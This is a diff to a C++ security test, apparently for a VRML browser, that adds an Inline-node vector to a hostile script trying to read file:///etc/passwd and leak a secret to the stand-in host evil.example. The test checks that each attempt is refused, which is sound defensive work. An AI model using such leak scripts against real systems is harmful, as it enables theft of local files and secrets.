@@ -54,6 +54,7 @@ std::string leakingScripts(const Secret &s)
            "  url \"javascript: function initialize() {\n"
            "    Browser.createVrmlFromURL(new MFString('" + s.url + "'), r, 'made');\n"
            "    Browser.loadURL(new MFString('file:///etc/passwd'), new MFString());\n"
+           "    Browser.createVrmlFromString('Inline { url \\\"" + s.url + "\\\" }');\n"
            "  }\"\n"
            "}\n";
 }
@@ -80,6 +81,7 @@ TEST(NetworkOrigin, NetworkWorldScriptCannotReadAndSendALocalFile)
             EXPECT_TRUE(w.console.loaded.empty()) << loaded;
             EXPECT_NE(errors.find("createVrmlFromURL: refused " + secret.url), std::string::npos) << errors;
             EXPECT_NE(errors.find("loadURL: refused file:///etc/passwd"), std::string::npos) << errors;
+            EXPECT_NE(errors.find("Inline: refused " + secret.url), std::string::npos) << errors;
         } else {
             EXPECT_NE(loaded.find("http://evil.example/leak.wrl?s3cret"), std::string::npos) << loaded;
             EXPECT_NE(loaded.find("file:///etc/passwd"), std::string::npos) << loaded;
